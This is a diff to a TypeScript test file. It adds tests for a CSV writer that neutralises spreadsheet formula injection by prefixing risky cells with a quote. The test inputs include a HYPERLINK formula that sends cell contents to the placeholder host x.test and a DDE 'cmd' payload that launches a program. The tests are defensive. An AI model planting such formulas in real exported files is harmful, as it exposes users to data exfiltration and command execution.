@@ -1,6 +1,6 @@
 import { describe, expect, it } from "vitest";
 import fc from "fast-check";
-import { decodeSpreadsheet, parseCsv } from "./csv.ts";
+import { csvCell, decodeSpreadsheet, inertCsv, parseCsv, writeCsv } from "./csv.ts";
 
 describe("parseCsv", () => {
   it.each([
@@ -126,5 +126,41 @@ describe("decodeSpreadsheet", () => {
   ])("reads %s", (_, bytes, text) => {
     expect(decodeSpreadsheet(bytes)).toBe(text);
     expect(parseCsv(decodeSpreadsheet(bytes))[0]?.[0]).not.toMatch(/\uFFFD|^\uFEFF/);
+  });
+});
+
+describe("inert CSV cells", () => {
+  it.each([
+    ['=HYPERLINK("https://x.test/?"&A1,"x")', '"\'=HYPERLINK(""https://x.test/?""&A1,""x"")"'],
+    ["+5511999", "'+5511999"],
+    ["-2+3", "'-2+3"],
+    ["@SUM(A1)", "'@SUM(A1)"],
+    ["\t=1", "'\t=1"],
+    ["\r=1", '"\'\r=1"'],
+    ["Ana = Bia", "Ana = Bia"],
+    ["'=já texto", "'=já texto"],
+    ["a,b", '"a,b"'],
+    ["", ""],
+  ])("%j is written as %j", (value, cell) => {
+    expect(csvCell(value)).toBe(cell);
+  });
+
+  it("a formula start reads back as text, with only the leading quote added", () => {
+    const rows = [
+      ["nome", "email"],
+      ["=cmd|' /C calc'!A0", "-x@y.com"],
+    ];
+    expect(parseCsv(writeCsv(rows))).toEqual([
+      ["nome", "email"],
+      ["'=cmd|' /C calc'!A0", "'-x@y.com"],
+    ]);
+  });
+
+  it("CSV from elsewhere keeps its separator and mark, and guarding twice changes nothing", () => {
+    const text = '\uFEFFnome;email;obs\r\n=1+1;a@x.com;"x;y"\r\n@me;b@x.com;ok\r\n';
+    const once = inertCsv(text);
+    expect(once).toBe("\uFEFFnome;email;obs\r\n'=1+1;a@x.com;\"x;y\"\r\n'@me;b@x.com;ok\r\n");
+    expect(inertCsv(once)).toBe(once);
+    expect(inertCsv("")).toBe("");
   });
 });
